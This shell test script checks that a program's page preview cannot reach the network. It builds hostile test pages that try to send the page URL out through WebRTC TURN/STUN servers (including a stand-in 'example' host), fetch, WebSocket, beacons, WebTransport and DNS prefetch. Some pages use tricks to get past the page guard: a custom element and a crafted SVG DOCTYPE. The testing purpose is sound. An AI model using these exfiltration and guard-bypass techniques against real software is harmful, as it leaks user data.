#!/bin/sh
# The wall below the preview, measured from outside the program: the real
# program on a private X display previews hostile local pages (a custom
# element's constructor that reaches a frame's peer connections before the
# page guard, an SVG whose DOCTYPE hides where its root begins, shown and
# framed, and a page that tries every other way out), while listeners on
# this machine's loopback and other address (TCP and UDP, a TURN server
# answering 401) count what reaches them and strace counts the name
# lookups (anything sent to port 53). Nothing may reach them, and nothing
# may be looked up.
# Usage: wall_check.sh BUILD_DIR
set -eu
check="preview wall check"
here=$(cd "$(dirname "$0")" && pwd)
. "$here/../x_session.sh"
for tool in strace python3; do
    command -v "$tool" >/dev/null || fail "$tool is missing (deps.sh installs it)"
done

# The machine's addresses: the loopback and one other, when there is one.
other=$(hostname -I 2>/dev/null | tr ' ' '\n' | grep -E '^[0-9]+\.' | grep -v '^127\.' | head -1 || true)
hosts="127.0.0.1 $other"
python3 "$here/wall_listeners.py" "$work/heard" "$work/port" $hosts &
listeners=$!
# The program strace started, once it is there.
tracer=
traced() { ps -o pid= --ppid "$tracer" | head -1 | tr -d ' ' | grep .; }
trap 'kill $listeners 2>/dev/null || true; [ -z "$tracer" ] || kill "$(traced)" 2>/dev/null || true; cleanup || true' EXIT
wait_for 100 test -s "$work/port" || fail "the listeners did not start"
port=$(cat "$work/port")

# The TURN (TCP) and STUN (UDP) servers of a page: every listener, and a
# name the engine would have to look up.
servers=
for h in $hosts zkl-wall-check.example; do
    servers="$servers{ urls: 'turn:$h:$port?transport=tcp', username: 'EXFIL-' + location.href, credential: 'x' },"
    servers="$servers{ urls: 'turn:$h:$port?transport=udp', username: 'EXFIL-' + location.href, credential: 'x' },"
    servers="$servers{ urls: 'stun:$h:$port' },"
done
site=$work/site
mkdir -p "$site"
printf '<p>inner</p>\n' > "$site/inner.html"
cat > "$site/gap.html" <<PAGE
<!DOCTYPE html><html><head><title>gap</title></head><body><div id="box" style="display:none"></div><script>
customElements.define('x-gap', class extends HTMLElement { constructor() { super();
  var f = frames[frames.length - 1]; f.stop(); var PC = f.RTCPeerConnection;
  var pc = new PC({ iceServers: [$servers] });
  pc.createDataChannel('x'); pc.createOffer().then(o => pc.setLocalDescription(o)); window.keep = pc; } });
box.innerHTML = '<iframe src="inner.html"></iframe><x-gap></x-gap>';
</script></body></html>
PAGE
cat > "$site/svg2.svg" <<PAGE
<?xml version="1.0"?>
<!DOCTYPE svg [<?zkl [?>]>
<svg xmlns="http://www.w3.org/2000/svg"><title>svgpage</title><text y="30">x</text>
<script>var PC = window.RTCPeerConnection; if (PC) { var pc = new PC({ iceServers: [$servers] });
  pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); window.keep = pc; }
</script><desc>]</desc><g></g></svg>
PAGE
printf '<!DOCTYPE html><title>frames</title><iframe src="svg2.svg"></iframe>\n' > "$site/frames.html"
ways=
for h in $hosts zkl-wall-check.example; do
    ways="$ways<img src=\"http://$h:$port/img\"><link rel=\"stylesheet\" href=\"http://$h:$port/css\"><iframe src=\"http://$h:$port/frame\"></iframe>
<script>fetch('http://$h:$port/fetch').catch(function () {}); try { new WebSocket('ws://$h:$port/ws'); } catch (e) {}
try { new EventSource('http://$h:$port/es'); } catch (e) {} navigator.sendBeacon('http://$h:$port/beacon', 'x');
try { new WebTransport('https://$h:$port/wt').ready.catch(function () {}); } catch (e) {}</script>"
done
cat > "$site/channels.html" <<PAGE
<!DOCTYPE html><html><head><title>channels</title><link rel="dns-prefetch" href="http://zkl-prefetch.example"></head><body>
$ways
<script>new Worker(URL.createObjectURL(new Blob(["fetch('http://127.0.0.1:$port/worker')"])));</script></body></html>
PAGE

# Each page in a program of its own, traced from its start.
for page in gap.html svg2.svg frames.html channels.html; do
    case $page in gap.html) title=gap ;; svg2.svg) title=svgpage ;; frames.html) title=frames ;; *) title=channels ;; esac
    mkdir -p "$work/program" "$work/config" "$work/runtime"
    chmod 700 "$work/runtime"
    ZKL_REGISTRY=$work/registry.db ZKL_PROGRAM_DIR=$work/program XDG_CONFIG_HOME=$work/config \
        XDG_RUNTIME_DIR=$work/runtime strace -f -qq -e trace=connect,sendto,sendmsg,sendmmsg -o "$work/trace" \
        "$program" "$site/$page" > "$work/out.txt" 2>&1 &
    tracer=$!
    # The program itself (strace, stopped, would let it run on untraced).
    wait_for 100 traced || fail "$page: the program did not start"
    pid=$(traced)
    wait_for 600 has_window "Zelkora - [$page]" || fail "$page: the main window did not show"
    xdotool windowactivate --sync "$(listed "Zelkora - [$page]")" >/dev/null 2>&1 || true
    xdotool key F9
    wait_for 600 has_window "Zelkora - [$title]" || fail "$page: the preview did not show: $(wmctrl -l)"
    # Peer connections gather and retry for a while after the page loaded.
    sleep 10
    kill "$pid" 2>/dev/null || true
    wait "$tracer" 2>/dev/null || true
    pid=
    [ ! -s "$work/heard" ] || fail "$page: a listener heard the page: $(head -c 2000 "$work/heard")"
    # A name lookup sends to port 53. The engine's peer connections learn
    # the default route by connecting a UDP socket to a public resolver's
    # address, which sends nothing: that connect is no lookup.
    lookups=$(grep 'htons(53)' "$work/trace" \
        | grep -v -E 'connect\([0-9]+, \{sa_family=AF_INET6?, sin6?_port=htons\(53\), (sin_addr=inet_addr\("8\.8\.8\.8"\)|sin6_flowinfo=htonl\(0\), inet_pton\(AF_INET6, "2001:4860:4860::8888")' || true)
    [ -z "$lookups" ] || fail "$page: the engine looked up a name: $lookups"
    echo "$check: $page reached no listener on $hosts and looked up no name"
done
